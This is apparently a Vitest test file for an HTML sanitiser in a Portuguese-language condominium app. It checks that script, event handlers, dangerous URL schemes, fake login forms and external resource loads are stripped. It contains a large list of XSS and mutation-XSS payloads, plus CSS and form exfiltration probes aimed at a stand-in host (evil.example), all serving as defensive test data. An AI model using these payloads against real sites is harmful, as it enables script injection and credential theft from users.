// @vitest-environment jsdom
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { setOwnServers } from './ownServers';
import { dropEventHandlers, linkOutside, richText } from './richtext';

/**
 * Shared by two suites: richText must leave nothing executable of an entry, and dropEventHandlers
 * no handler the parser would see. An entry added here runs through both and has to hold for each.
 */
const XSS = [
  '<script>alert(1)</script>',
  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
  '<scr<script>ipt>alert(1)</scr</script>ipt>',
  '<img src=x onerror=alert(1)>',
  '<img src="x" ONERROR="alert(1)">',
  '<img src=x onerror\t=alert(1)>',
  '<body onload=alert(1)>',
  '<div onmouseover="alert(1)">passe o mouse</div>',
  '<p onclick=alert(1)>clique</p>',
  '<input autofocus onfocus=alert(1)>',
  '<details open ontoggle=alert(1)>',
  '<video><source onerror="alert(1)"></video>',
  '<audio src=x onerror=alert(1)>',
  '<marquee onstart=alert(1)>',
  '<a href="javascript:alert(1)">link</a>',
  '<a href="JaVaScRiPt:alert(1)">link</a>',
  '<a href=" javascript:alert(1)">link</a>',
  '<a href="jav&#x09;ascript:alert(1)">link</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">link</a>',
  '<a href="vbscript:msgbox(1)">link</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">link</a>',
  '<iframe src="javascript:alert(1)"></iframe>',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<object data="javascript:alert(1)"></object>',
  '<embed src="javascript:alert(1)">',
  '<form action="javascript:alert(1)"><button>ok</button></form>',
  '<button formaction="javascript:alert(1)">ok</button>',
  '<svg onload=alert(1)>',
  '<svg><script>alert(1)</script></svg>',
  '<svg><a xlink:href="javascript:alert(1)"><text y="20">x</text></a></svg>',
  '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
  '<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
  '<math href="javascript:alert(1)">CLIQUE</math>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<style>@import "javascript:alert(1)";</style>',
  '<link rel="stylesheet" href="javascript:alert(1)">',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  '<base href="javascript:alert(1)//">',
  '<template><img src=x onerror=alert(1)></template>',
  '<img src="x` `<script>alert(1)</script>"` `>',
  '<a href="#" onclick="alert(1)">link</a>',
  '"><img src=x onerror=alert(1)>',
  // no current engine runs a javascript: URL inside CSS, so the style may stay
  '<p style="background:url(javascript:alert(1))">estilo</p>',
  '<div data-x="1" onpointerdown=alert(1)>x</div>',
  // markup that acts outside its box: links the outside-the-app rule misses, fake screens, top-layer popups
  '<img src="x.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,999,999" href="https://evil.example/x"></map>',
  '<form action="https://evil.example/login" method="post"><input name="u"><input type="password" name="p"><button>Entrar</button></form>',
  '<label>Senha <input type="password"></label><textarea>x</textarea><select><option>1</option></select>',
  '<fieldset><legend>Sessão expirada</legend><output>x</output></fieldset>',
  '<dialog open><p>Sessão expirada</p></dialog>',
  '<div popover id="p">Sessão expirada</div>',
  '<p title="x"onclick=alert(1)>colado</p>',
  '<p/onclick=alert(1)>barra</p>',
  // style sheets, and what loads or stands for one, restyle the whole app from anywhere in the markup
  '<p>Aviso.</p><style>ion-button{visibility:hidden!important}.rich-text{contain:none!important}</style>',
  '<p>Aviso.</p><STYLE>html::after{content:"";position:fixed;inset:0}</STYLE>',
  '<p>x</p><style>[value^=a]{background:url(https://evil.example/a)}</style>',
  '<svg><style>*{display:none}</style></svg><p>depois</p>',
  '<math><style>*{display:none}</style></math><p>depois</p>',
  '<p>x</p><link rel="stylesheet" href="https://evil.example/a.css">',
  '<p>x</p><meta name="theme-color" content="#c00">',
  '<p>x</p><title>Sessão expirada</title>',
  '<p>x</p><slot name="x">y</slot><template shadowrootmode="open"><style>*{}</style></template>',
];

/**
 * Looked up with a lowercased tag name, so entries must be lowercase. Besides elements that run
 * code it holds forms, dialogs and image maps, which can pose as the app or slip past linkOutside
 * without any script.
 */
const EXECUTABLE_TAGS = new Set([
  'script',
  'style',
  'title',
  'slot',
  'iframe',
  'object',
  'embed',
  'svg',
  'math',
  'base',
  'meta',
  'link',
  'frame',
  'frameset',
  'applet',
  'template',
  'noscript',
  'map',
  'area',
  'form',
  'input',
  'button',
  'textarea',
  'select',
  'option',
  'fieldset',
  'label',
  'output',
  'dialog',
]);
/**
 * Only these attributes are held against BAD_SCHEME. The style attribute is not among them, which
 * is why the entry with a javascript: URL in its CSS can keep its style and still yield no
 * finding.
 */
const URL_ATTRS = new Set([
  'href',
  'src',
  'action',
  'formaction',
  'xlink:href',
  'data',
  'srcdoc',
  'background',
  'poster',
]);
/**
 * Anchored at the start, so an address that merely contains javascript: further on is not a
 * finding; this relies on leading blanks having been stripped first.
 */
const BAD_SCHEME = /^(javascript|vbscript|data):/i;

/** What could run, or act outside its box, of a sanitised markup, as a list of findings (empty when nothing can). */
function executable(html: string): string[] {
  // Has the sanitised string parsed a second time, so markup that turns harmful only on reparsing
  // is caught too.
  const host = document.createElement('div');
  host.innerHTML = html;
  const found: string[] = [];
  // The selector does not reach into a template's content, but a surviving template is a finding
  // by its own tag.
  for (const el of host.querySelectorAll('*')) {
    const tag = el.tagName.toLowerCase();
    if (EXECUTABLE_TAGS.has(tag)) found.push(`<${tag}>`);
    for (const attr of el.attributes) {
      const name = attr.name.toLowerCase();
      if (name.startsWith('on') || name.startsWith('popover')) found.push(`${tag}[${name}]`);
      // Browsers drop tabs, newlines and leading blanks before reading a URL's scheme.
      const url = attr.value.replace(/[\s\u0000-\u001f]/g, '');
      // Were the entry with an encoded tab inside its scheme to survive, the parser would decode
      // the tab, the stripping would rejoin "jav" and "ascript", and the pattern would match. The
      // finding quotes the value unstripped.
      if (URL_ATTRS.has(name) && BAD_SCHEME.test(url)) found.push(`${tag}[${name}=${attr.value}]`);
    }
  }
  return found;
}

describe('richText', () => {
  it.each(XSS)('leaves nothing executable of %s', (payload) => {
    expect(executable(richText(payload))).toEqual([]);
  });

  // Markup first, expected output second. A style attribute stays, while a script or style element
  // goes together with its text: in the sixth row the CSS rule must not remain as visible text
  // between the two paragraphs.
  it.each([
    [
      '<p>Prezados <b>moradores</b>,<br>a piscina <i>reabre</i> amanhã.</p>',
      '<p>Prezados <b>moradores</b>,<br>a piscina <i>reabre</i> amanhã.</p>',
    ],
    ['<ul><li>um</li><li>dois</li></ul>', '<ul><li>um</li><li>dois</li></ul>'],
    ['Texto <strong>simples</strong> &amp; sinal', 'Texto <strong>simples</strong> &amp; sinal'],
    ['<p onclick="alert(1)">Assembleia</p>', '<p>Assembleia</p>'],
    ['<script>alert(1)</script><p>Reunião às 19h</p>', '<p>Reunião às 19h</p>'],
    ['<p>Aviso.</p><style>p{color:red}</style><p>Depois</p>', '<p>Aviso.</p><p>Depois</p>'],
    [
      '<p style="color: #c00; font-weight: bold">Urgente</p>',
      '<p style="color: #c00; font-weight: bold">Urgente</p>',
    ],
  ])('keeps the formatting of %s', (markup, shown) => {
    expect(richText(markup)).toBe(shown);
  });

  it('opens links outside the app', () => {
    const host = document.createElement('div');
    host.innerHTML = richText('<a href="https://condominio.example/ata.pdf">Ata</a>');
    const a = host.querySelector('a')!;
    expect(a.getAttribute('href')).toBe('https://condominio.example/ata.pdf');
    // Neither target nor rel is in the input: the hook that richText registers adds them once the
    // attributes are sanitised.
    expect(a.getAttribute('target')).toBe('_blank');
    expect(a.getAttribute('rel')).toContain('noopener');
  });

  it('takes a tap on one of its links, wherever in the link, shadow root or not', () => {
    const host = document.createElement('div');
    const root = host.attachShadow({ mode: 'open' });
    root.innerHTML = richText('<p>Veja a <a href="/docs/ata.pdf"><b>ata</b></a> e <span>isto</span>.</p>');
    document.body.append(host);
    const opened: string[] = [];
    root.addEventListener('click', (e) => linkOutside(e, (url) => opened.push(url)));
    // Returns whether the tap was taken from the page. The event has to be cancelable, or
    // preventDefault would do nothing and the answer would be false even for a link.
    const tap = (el: Element) => {
      const e = new MouseEvent('click', { bubbles: true, cancelable: true, composed: true });
      el.dispatchEvent(e);
      return e.defaultPrevented;
    };
    // The path from the b element runs b, a, p, root: its second node is the link, so the tap is
    // taken. From the span it runs span, p, root, and reaching the listening root ends the search.
    expect(tap(root.querySelector('b')!)).toBe(true);
    // linkOutside passes on node.href, which is resolved against the page's base, not the relative
    // text written in the markup.
    expect(opened).toEqual([new URL('/docs/ata.pdf', document.baseURI).href]);
    expect(tap(root.querySelector('span')!)).toBe(false);
    expect(opened).toHaveLength(1);
    host.remove();
  });

  it('leaves alone a link around the element that listens', () => {
    const a = document.createElement('a');
    a.href = 'https://condominio.example/';
    a.innerHTML = '<div><i>x</i></div>';
    const opened: string[] = [];
    // The listener is on the div inside the link. The path is i, div, a, and the search stops at
    // the div, the current target, before it gets to the link.
    a.firstElementChild!.addEventListener('click', (e) => linkOutside(e, (url) => opened.push(url)));
    const e = new MouseEvent('click', { bubbles: true, cancelable: true });
    a.querySelector('i')!.dispatchEvent(e);
    expect(opened).toEqual([]);
    expect(e.defaultPrevented).toBe(false);
  });

  // Absent values show nothing instead of the words null or undefined; a number is turned into its
  // text first.
  it.each([
    [null, ''],
    [undefined, ''],
    [12.5, '12.5'],
  ])('%j shows %j', (value, shown) => {
    expect(richText(value)).toBe(shown);
  });
});

/** Every `on…` attribute the browser's parser makes of a markup. */
function handlersParsed(markup: string): string[] {
  // Parsed as a whole document, because a body tag set as the innerHTML of a div would be dropped
  // along with its onload, and the check would not see it.
  const doc = new DOMParser().parseFromString(markup, 'text/html');
  return [...doc.querySelectorAll('*')].flatMap((el) =>
    [...el.attributes].filter((a) => a.name.startsWith('on')).map((a) => `${el.tagName}[${a.name}]`),
  );
}

describe('richText and other hosts', () => {
  const OWN = 'http://127.0.0.1:9000';
  const GIF = 'data:image/gif;base64,R0lGODlhAQABAAAAACw=';
  beforeAll(() => setOwnServers(() => [OWN, undefined, 'não é endereço']));
  afterAll(() => setOwnServers(() => []));

  it.each([
    ['an image of the server', `<img src="${OWN}/planta.png">`, `<img src="${OWN}/planta.png">`],
    ['an image of the page’s own address', '<img src="planta.png">', '<img src="planta.png">'],
    ['a data image', `<img src="${GIF}">`, `<img src="${GIF}">`],
    [
      'an image elsewhere, by its description',
      '<img src="https://evil.example/x.png" alt=" Planta ">',
      '<span class="imagem-externa">[Planta]</span>',
    ],
    [
      'one without a description',
      '<img src="//evil.example/x.png">',
      '<span class="imagem-externa">[imagem]</span>',
    ],
    [
      'another port of the same machine',
      '<img src="http://127.0.0.1:9001/x.png">',
      '<span class="imagem-externa">[imagem]</span>',
    ],
    [
      'a candidate list with a foreign one',
      `<img src="${GIF}" srcset="/a.png 1x,https://evil.example/b.png 2x">`,
      `<img src="${GIF}">`,
    ],
    [
      'one hidden behind a descriptor',
      `<img src="${GIF}" srcset="/a.png 2x,https://evil.example/b.png">`,
      `<img src="${GIF}">`,
    ],
    [
      'a candidate list at home',
      '<img src="/a.png" srcset="/a.png 1x, /b.png 2x">',
      '<img src="/a.png" srcset="/a.png 1x, /b.png 2x">',
    ],
    [
      'a picture source',
      '<picture><source srcset="https://evil.example/a.png"></picture>',
      '<picture><source></picture>',
    ],
    [
      'a poster and a video',
      '<video poster="https://evil.example/p.png" src="https://evil.example/v.mp4"></video>',
      '<video></video>',
    ],
    ['a table background', '<table background="https://evil.example/t.png"></table>', '<table></table>'],
  ])('%s', (_case, markup, shown) => {
    expect(richText(markup)).toBe(shown);
  });

  // The style parser writes a style back in its own words: what matters is what stays and what goes.
  it.each([
    [
      'a background',
      '<p style="background: url(https://evil.example/b.png); color: red">x</p>',
      'color: red',
    ],
    ['a cursor', `<p style="cursor: url('https://evil.example/c.cur'), auto">x</p>`, '>x</p>'],
    [
      'an image set',
      `<p style="background-image: image-set('https://evil.example/i.png' 1x)">x</p>`,
      '>x</p>',
    ],
    ['an escape', '<p style="color: red; background: u\\72 l(https://evil.example/e.png)">x</p>', '>x</p>'],
    ['a custom property', '<p style="--fundo: url(https://evil.example/v.png)">x</p>', '>x</p>'],
  ])('drops %s from elsewhere in a style', (_case, markup, kept) => {
    const shown = richText(markup);
    expect(shown).not.toContain('evil.example');
    expect(shown).toContain(kept);
  });

  it('keeps a background of the server in a style', () => {
    expect(richText(`<p style="background-image: url(${OWN}/b.png)">x</p>`)).toContain(`url(${OWN}/b.png)`);
  });
});

describe('dropEventHandlers', () => {
  it.each(XSS)('leaves no handler for the parser in %s', (payload) => {
    expect(handlersParsed(dropEventHandlers(payload))).toEqual([]);
  });

  // Only the attribute is cut and the blanks around it stay, hence the space left in the first
  // result. In the fifth, an unquoted value runs up to a blank or ">", so the slash after alert(1)
  // goes with it while the one before onclick remains.
  it.each([
    ['<p onclick="alert(1)">Capacidade</p>', '<p >Capacidade</p>'],
    ['<p title="x"onclick=alert(1) class=a>x</p>', '<p title="x" class=a>x</p>'],
    ['<img src=x ONERROR = "alert(1)" alt=y>', '<img src=x  alt=y>'],
    ['<p onclick>x</p>', '<p >x</p>'],
    ['<p/onclick=alert(1)/>', '<p/>'],
    ["<a href='#'onmouseover='x'>a</a>", "<a href='#'>a</a>"],
  ])('drops the handler of %s', (markup, shown) => {
    expect(dropEventHandlers(markup)).toBe(shown);
  });

  // Nothing here is a handler attribute to the tokenizer, so the output must equal the input
  // exactly. In the last one the quote never closes: the title's value runs to the end of the
  // input and swallows onclick=x.
  it.each([
    'Reunião online às 19h: clique on=aqui e <b>confirme</b>',
    '<p title="a onclick=b" data-x=\'c onload=d\'>texto</p>',
    '<!-- <p onclick=x> --><p>depois</p>',
    '<style>p[onclick] { color: red }</style><p>estilo</p>',
    '<textarea><p onclick=x></textarea>',
    '1 < 2 e 3 > 2, <3',
    '<p title="sem fim onclick=x',
  ])('leaves text, values, comments and raw text of %s as they are', (markup) => {
    expect(dropEventHandlers(markup)).toBe(markup);
  });
});
